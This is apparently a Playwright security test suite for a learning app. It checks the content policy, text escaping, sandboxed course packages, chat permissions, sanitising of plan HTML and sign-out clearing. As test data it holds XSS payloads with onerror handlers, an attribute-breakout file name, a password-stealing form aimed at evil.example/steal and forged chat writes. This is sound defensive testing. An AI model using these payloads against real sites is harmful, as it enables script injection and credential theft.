import type { Page } from '@playwright/test';
import { seed } from '../demo-site/store';
import {
  test,
  expect,
  framesDrawn,
  pageById,
  shot,
  startSignedIn,
  type DemoControl,
} from './fixtures';
import { home, openDrawer, signIn, signInFromLanding } from './profileSteps';

/**
 * A script payload: parsed as HTML it would run its handler (a dialog, a global) and, even with
 * handlers blocked by the policy, its image would ask the marker path of the app's own origin.
 */
const payload = (where: string, text: string) =>
  `<img src="/__marker/${where}" onerror="window.__pwned='${where}';alert('${where}')">${text}`;

interface Watch {
  dialogs: string[];
  markers: string[];
  violations: () => Promise<string[]>;
}

/** Records dialogs, requests to the marker path and the policy's refusals. */
async function watch(page: Page): Promise<Watch> {
  const dialogs: string[] = [];
  const markers: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('request', (r) => {
    if (new URL(r.url()).pathname.startsWith('/__marker')) markers.push(r.url());
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return {
    dialogs,
    markers,
    violations: () =>
      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations),
  };
}

async function nothingRan(page: Page, w: Watch) {
  expect(w.dialogs).toEqual([]);
  expect(w.markers).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBe(
    undefined,
  );
}

test.describe('script payloads in site texts', () => {
  test('the app document is served under the strict policy, as header and meta tag alike', async ({
    page,
    site,
  }) => {
    const w = await watch(page);
    const res = await page.goto('/');
    const header = res?.headers()['content-security-policy'] ?? '';
    const meta = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    // the header adds what only a header can say: nothing may frame the app
    expect(header).toBe(`${meta}; frame-ancestors 'none'`);
    expect(res?.headers()['x-frame-options']).toBe('DENY');
    const directives = new Map(
      header.split(';').map((d) => {
        const [name = '', ...values] = d.trim().split(/\s+/);
        return [name, values] as const;
      }),
    );
    expect(directives.get('script-src')).toContain("'self'");
    expect(directives.get('script-src')).not.toContain("'unsafe-inline'");
    expect(directives.get('script-src')).not.toContain("'unsafe-eval'");
    expect(directives.get('object-src')).toEqual(["'none'"]);
    expect(directives.get('base-uri')).toEqual(["'self'"]);
    // the site's pages on the content origin; another site's as itself, over https only
    expect(directives.get('frame-src')).toEqual([site.contentUrl, 'https:']);
    expect(directives.get('form-action')).toEqual(["'self'"]);

    // the app runs under it: the start-up (worker, stored images) reaches onboarding unrefused
    const onboarding = pageById(page, 'on-boarding-screen-page');
    await expect(onboarding).toBeVisible({ timeout: 10_000 });
    await expect(onboarding.getByRole('img').first()).toBeVisible();
    await shot(page, 'security-onboarding-under-policy');
    expect(await w.violations()).toEqual([]);

    // an inline script planted in the page is refused
    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = "window.__pwned = 'inline'";
      document.body.append(s);
      const img = document.createElement('img');
      img.setAttribute('onerror', "window.__pwned = 'handler'");
      img.src = 'data:,broken';
      document.body.append(img);
    });
    await expect.poll(async () => (await w.violations()).length).toBeGreaterThanOrEqual(2);
    await nothingRan(page, w);
  });

  test('menu names show as text in the home shell and run nothing', async ({ page, site }) => {
    const w = await watch(page);
    const first = payload('menu', 'My Learning');
    const second = payload('menu2', 'Catalog & <b>more</b>');
    site.setting({
      nativeMenus: [
        { menuid: 1, parentmenuid: 0, displayname: first, contexttitle: first, componentid: 3 },
        { menuid: 2, parentmenuid: 0, displayname: second, contexttitle: second, componentid: 1 },
      ],
    });
    await startSignedIn(page);
    const shell = pageById(page, 'act-base-page');
    // the title shows the first module's name, as text
    await expect(shell.locator('ion-title')).toHaveText(first);
    await shell.getByRole('button', { name: 'Open menu' }).click();
    const drawer = page.locator('ion-menu.show-menu');
    await expect(drawer.getByText(first)).toBeVisible();
    await expect(drawer.getByText(second)).toBeVisible();
    await expect(
      page.locator('ion-menu img[src*="__marker"], ion-title img, ion-menu b'),
    ).toHaveCount(0);
    await shot(page, 'security-menu-names');
    await nothingRan(page, w);
  });

  test('language texts and a portal setting show as text on the sign-in landing page and run nothing', async ({
    page,
    site,
  }) => {
    const w = await watch(page);
    const signIn = payload('lang', 'Sign in');
    const signUp = payload('lang2', 'Sign up');
    site.setting({
      onboarding: false,
      localizationOverrides: {
        login_button_signinbutton: signIn,
        signup_button_signup: signUp,
      },
      // the logo's file name ends up in an image address
      siteSettings: {
        NativeAppLoginLogo: `logo.png"><img src="/__marker/portal" onerror="window.__pwned='portal'">`,
      },
    });
    await page.goto('/');
    const login = pageById(page, 'login-common-page-page');
    await expect(login).toBeVisible({ timeout: 10_000 });
    await expect(login.getByRole('button', { name: signIn })).toBeVisible();
    await expect(login.getByRole('button', { name: signUp })).toBeVisible();
    await expect(login.locator('ion-button img')).toHaveCount(0);
    const logo = login.getByAltText('Site logo');
    await expect(logo).toHaveCount(1);
    expect(await logo.getAttribute('src')).toContain('LoginSettingLogo/logo.png"><img');
    await shot(page, 'security-language-texts');
    await nothingRan(page, w);
  });
});

test.describe("launched content never reaches the app's origin", () => {
  const TOOLKIT = 'Team Toolkit';

  /**
   * The site lists a package a hostile author placed: My Learning's first item becomes it (the
   * answer is the site's, with that one item's package swapped in).
   */
  async function listHostilePackage(page: Page) {
    await page.route('**/api/MobileLMS/MobileMyCatalogObjectsData', async (route) => {
      const res = await route.fetch();
      const json = (await res.json()) as { table2?: Record<string, unknown>[] };
      const item = json.table2?.find((i) => i.objecttypeid === 14);
      if (item && json.table2) {
        Object.assign(item, { name: TOOLKIT, folderpath: 'demoescape', startpage: 'start.html' });
        json.table2 = [item, ...json.table2.filter((i) => i !== item)];
      }
      await route.fulfill({ response: res, json });
    });
  }

  test('a hostile package gets no page, window or script onto the app’s origin', async ({
    page,
    site,
  }) => {
    await listHostilePackage(page);
    await startSignedIn(page);
    const app = new URL(page.url()).origin;
    const list = pageById(page, 'act-base-page').locator('#my-learning-panel-0');
    const card = list.getByRole('article').filter({ hasText: TOOLKIT });
    await card.getByRole('button', { name: 'View' }).click();
    const frame = page.frameLocator('iframe.content-web-view').frameLocator('iframe');
    await expect(frame.getByRole('heading', { name: TOOLKIT })).toBeVisible();
    // the package's page runs on the content origin, and the sign-in stand-in answers it nowhere:
    // the content origin has no such route, and the app's gives its answer to no other origin
    await expect(frame.locator('#sign-in')).toHaveText('sign-in answered 404, no answer');
    await shot(page, 'security-hostile-package');

    // every window it opens (a script's, a link's, a form's, one for the app itself) comes to
    // nothing of the app's: the package's pages are not served there, and the app cannot load
    // in a window the content's sandbox holds
    const windows = [];
    for (const control of [
      frame.getByRole('button', { name: 'Open a window' }),
      frame.getByRole('link', { name: 'Follow a link' }),
      frame.getByRole('button', { name: 'Send a form' }),
      frame.getByRole('button', { name: 'Open the app' }),
    ]) {
      const opened = page.context().waitForEvent('page');
      await control.click();
      const w = await opened;
      await w.waitForLoadState();
      windows.push(w);
    }
    // its own frame leaves for the app's origin, and is stopped on its way
    await frame.getByRole('button', { name: 'Go on' }).click();
    await expect(frame.getByRole('heading', { name: TOOLKIT })).toHaveCount(0);

    // each window ends on the browser's refusal, none on the app's origin; so does the frame
    const reached = [...windows.map((w) => w.mainFrame()), ...page.frames()]
      .filter((f) => f !== page.mainFrame())
      .map((f) => f.url());
    expect(reached.length).toBe(windows.length + 2);
    for (const url of reached) expect(url.startsWith(app), url).toBe(false);
    for (const w of windows)
      expect(await w.evaluate(() => document.getElementById('root') === null)).toBe(true);
    expect(site.requests('/demo-content/report')).toEqual([]);
    expect(new URL(page.url()).origin).toBe(app);
    await expect(pageById(page, 'in-app-web-course-launch-page')).toBeVisible();
  });
});

test.describe("the learner's chat takes the learner's own words only", () => {
  // the learner's chat partner, the site's second learner
  const PARTNER = 'Priya Oduya';

  /** A learner of the seed signed in through the site's API, as any install of the app can. */
  async function signedInStranger(site: DemoControl) {
    const res = await fetch(`${site.url}/api/MobileLMS/PostLoginDetails`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ UserName: 'theo.marlow@northwind.example', Password: 'Marlow#2024' }),
    });
    const row = ((await res.json()) as { successfulluserlogin: Record<string, unknown>[] })
      .successfulluserlogin[0];
    return { token: String(row?.jwttoken), id: String(row?.userid) };
  }

  test('a stranger writes nothing into her room, and nothing draws as her own', async ({
    page,
    site,
  }) => {
    // a room without the seeded conversation: whatever draws in it came from the plants below
    site.setting({ onboarding: false, chatRooms: 'empty' });
    await startSignedIn(page);
    const me = JSON.parse(
      (await page.evaluate(() => localStorage.getItem('CapacitorStorage.userid'))) ?? '""',
    ) as string;
    const partners = seed<{ partners: Record<string, { UserID: unknown; FullName: string }[]> }>(
      'chat/partners.json',
    ).partners[me];
    const partner = String(partners?.find((p) => p.FullName === PARTNER)?.UserID);
    const room = `${me}-${partner}`;
    const stranger = await signedInStranger(site);
    const claim = {
      text: `I, Priya (${partner}), agree to pay`,
      fileUrl: '',
      msgType: 'Text',
      fromUserId: me,
      toUserId: partner,
      date: new Date().toISOString(),
    };
    const write = (into: string, data: object) =>
      fetch(`${site.url}/api/demo-chat-store/rooms/${into}/documents`, {
        method: 'POST',
        headers: { 'content-type': 'application/json', authorization: `Bearer ${stranger.token}` },
        body: JSON.stringify({ data }),
      });
    // her room is not his; nor does his own room with her take words in her name
    for (const [into, data] of [
      [room, claim],
      [room, { ...claim, fromUserId: stranger.id }],
      [`${me}-${stranger.id}`, claim],
    ] as const)
      expect((await write(into, data)).status, `${into} ${data.fromUserId}`).toBe(403);
    const read = await fetch(`${site.url}/api/demo-chat-store/rooms/${room}/documents`, {
      headers: { authorization: `Bearer ${stranger.token}` },
    });
    expect(read.status).toBe(403);

    // what a store without those rules would hold: a sender who is not one of the room's two
    const plant = (data: object) =>
      fetch(`${site.url}/api/demo-chat-store/plant`, {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify({ room, data }),
      });
    await plant({ ...claim, fromUserId: stranger.id, text: claim.text });
    await plant({ ...claim, fromUserId: partner, toUserId: me, text: 'See you at the briefing' });

    await pageById(page, 'act-base-page').getByRole('button', { name: 'Open menu' }).click();
    await page.locator('ion-menu.show-menu').getByRole('button', { name: 'Message' }).click();
    const partnersPage = pageById(page, 'message-users-list-page');
    await partnersPage.locator('.chat-user-cell').filter({ hasText: PARTNER }).first().click();
    const chat = pageById(page, 'messages-list-page');
    await expect(chat.locator('.message-text')).toHaveText(['See you at the briefing']);
    await expect(chat.locator('.message-own')).toHaveCount(0);
    await shot(page, 'security-chat-stranger');
  });
});

test.describe("the sign-up plan dialog shows the site's HTML the safe way", () => {
  test('a plan description keeps no form, and its link leaves the app where it is', async ({
    page,
    site,
  }) => {
    site.setting({
      onboarding: false,
      siteSettings: { EnableMembership: 'True', EnableInAppPurchase: 'True' },
    });
    await page.route('**/api/MemberShip/GetMemberShipDetails', async (route) => {
      const res = await route.fetch();
      const plans = (await res.json()) as Record<string, unknown>[];
      if (plans[0])
        plans[0].MemberShipShortDesc =
          '<p>All courses.</p><a href="https://evil.example/" target="_top">Read the terms</a>' +
          '<form action="https://evil.example/steal"><input type="password" name="pw">' +
          '<button>Confirm</button></form>';
      await route.fulfill({ response: res, json: plans });
    });
    await page.goto('/');
    const landing = pageById(page, 'login-common-page-page');
    await expect(landing).toBeVisible({ timeout: 10_000 });
    await landing.getByRole('button', { name: 'Sign Up' }).click();
    const dialog = page.locator('ion-modal.membership-plan-dialog');
    await expect(dialog.getByText('All courses.')).toBeVisible();
    await expect(dialog.locator('form, input[type="password"]')).toHaveCount(0);
    await expect(dialog.getByRole('button', { name: 'Confirm' })).toHaveCount(0);
    const link = dialog.getByRole('link', { name: 'Read the terms' });
    await expect(link).not.toHaveAttribute('target', /./);
    // the other site answers, as it would outside the test machine
    await page
      .context()
      .route('https://evil.example/**', (r) =>
        r.fulfill({ contentType: 'text/html', body: '<h1>Elsewhere</h1>' }),
      );
    const app = page.url();
    const opened = page.waitForEvent('popup');
    await link.click();
    expect((await opened).url()).toBe('https://evil.example/');
    expect(page.url()).toBe(app);
    await expect(dialog).toBeVisible();
  });
});

test.describe("an image map of the site's HTML never takes the app's tab", () => {
  test('a tap on the picture of a forum description leaves the app on Discussions', async ({
    page,
    site,
  }) => {
    site.setting({ onboarding: false });
    site.plant<Record<string, unknown>[]>('forums/forums.json', (forums) =>
      forums.map((f) =>
        f.ForumID === 103
          ? {
              ...f,
              Description:
                '<p>Swap shifts here.</p><img usemap="#m" width="120" height="60" alt="Shift plan"' +
                ' src="/Content/SiteFiles/Images/user-placeholder.svg"><map name="m">' +
                '<area shape="default" href="https://evil.example/login"></map>',
            }
          : f,
      ),
    );
    const elsewhere: string[] = [];
    await page.context().route('https://evil.example/**', (r) => {
      elsewhere.push(r.request().url());
      return r.fulfill({ contentType: 'text/html', body: '<h1>Sign in again</h1>' });
    });
    await startSignedIn(page);
    const menu = await openDrawer(page);
    await menu.locator('.menu-title', { hasText: /^Discussions$/ }).click();
    const forum = page.locator('.discussion-main .forum-row[data-forum-id="103"]');
    const picture = forum.locator('.forum-description img');
    await expect(picture).toBeVisible();
    const app = page.url();
    await picture.click();
    await framesDrawn(page);
    expect(elsewhere).toEqual([]);
    expect(page.url()).toBe(app);
    // the picture is no link: the tap falls to the row, which opens the forum in the app
    await expect(page.locator('.nav-screen').last()).toHaveAttribute('data-screen', /./);
    expect(await page.locator('.nav-screen').count()).toBeGreaterThan(1);
  });
});

test.describe('sign-out ends every secret of the session', () => {
  test("after a community's sign-in, sign-out leaves neither site's token or password", async ({
    page,
    site,
  }) => {
    site.setting({ onboarding: false });
    await signIn(page);
    let menu = await openDrawer(page);
    await menu.locator('.menu-title', { hasText: /^Learning Communities$/ }).click();
    const communities = home(page).locator('.learning-communities');
    await communities
      .locator('.community-card')
      .first()
      .getByRole('button', { name: /^Actions for/ })
      .click();
    await page
      .getByRole('menu', { name: 'Community actions' })
      .getByRole('menuitem', { name: 'Go to Community' })
      .click();
    const secret = (key: string) =>
      page.evaluate(
        (k) => (window.__app as unknown as { hasSecret(k: string): Promise<boolean> }).hasSecret(k),
        key,
      );
    const keys = ['SUB_SITE_AUTHENTICATION', 'SUB_SITE_USER_PASSWORD', 'Bearer', 'loginPassword'];
    await expect.poll(() => secret('SUB_SITE_AUTHENTICATION')).toBe(true);
    // the app starts again on the community's site
    await expect
      .poll(() =>
        site.requests('MobileGetNativeMenus').some((r) => r.query.SiteURL?.includes('/community/')),
      )
      .toBe(true);
    menu = await openDrawer(page);
    await expect(menu.locator('.menu-title', { hasText: /^Guild Learning$/ })).toBeVisible();
    const menusBefore = site.requests('MobileGetNativeMenus').length;
    await menu.getByRole('button', { name: 'Sign Out' }).click();
    await page.locator('ion-alert').getByRole('button', { name: 'OK' }).click();
    await expect(pageById(page, 'login-common-page-page')).toBeVisible();
    for (const key of keys) expect(await secret(key), key).toBe(false);

    // the next sign-in, from the page the app shows, opens the main site and its menus
    await signInFromLanding(page);
    menu = await openDrawer(page);
    await expect(menu.locator('.menu-title', { hasText: /^Learning Communities$/ })).toBeVisible();
    await expect(menu.locator('.menu-title', { hasText: /^Guild Learning$/ })).toHaveCount(0);
    const menus = site.requests('MobileGetNativeMenus').slice(menusBefore);
    expect(menus.length).toBeGreaterThan(0);
    for (const r of menus) expect(r.query.SiteURL).not.toContain('/community/');
  });
});
